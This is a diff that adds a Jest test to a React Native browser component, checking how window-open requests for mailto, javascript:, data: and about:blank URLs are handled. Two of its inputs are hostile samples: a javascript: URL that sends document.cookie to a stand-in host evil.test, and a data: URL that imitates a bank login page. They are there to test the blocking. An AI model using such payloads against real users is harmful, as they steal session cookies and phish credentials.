@@ -219,6 +219,30 @@ describe('BrowserScreen', () => {
     expect(webViewOf(tabs, 1).loads).toEqual([{ uri: 'https://popup.test/' }]);
   });
 
+  it.each([
+    ['mailto:a@example.com?subject=hi', 1, [['mailto:a@example.com?subject=hi']], 0],
+    ['javascript:fetch("https://evil.test/?c="+document.cookie)', 1, [], 1],
+    ['data:text/html,<h1>Bank login</h1>', 1, [], 1],
+    ['about:blank', 2, [], 0],
+  ])(
+    'answers a window request for %j with %d tab(s), these launches and %d debug line(s)',
+    async (url, tabCount, launches, debugLines) => {
+      const open = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
+      const warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
+      root = await renderBrowser();
+      const { tabs } = root;
+      webViewOf(tabs, 0).raise('onOpenWindow', { targetUrl: url });
+      await settle();
+      expect(tabs.tabCount).toBe(tabCount);
+      expect(open.mock.calls).toEqual(launches);
+      expect(warn).toHaveBeenCalledTimes(debugLines);
+      const logged = warn.mock.calls.flat().join('\n');
+      expect(logged).not.toContain(url.slice(url.indexOf(':')));
+      open.mockRestore();
+      warn.mockRestore();
+    },
+  );
+
   it('keeps a closed tab’s entries until onTabClosed, which forgets only that tab', async () => {
     root = await renderBrowser();
     const { tabs } = root;
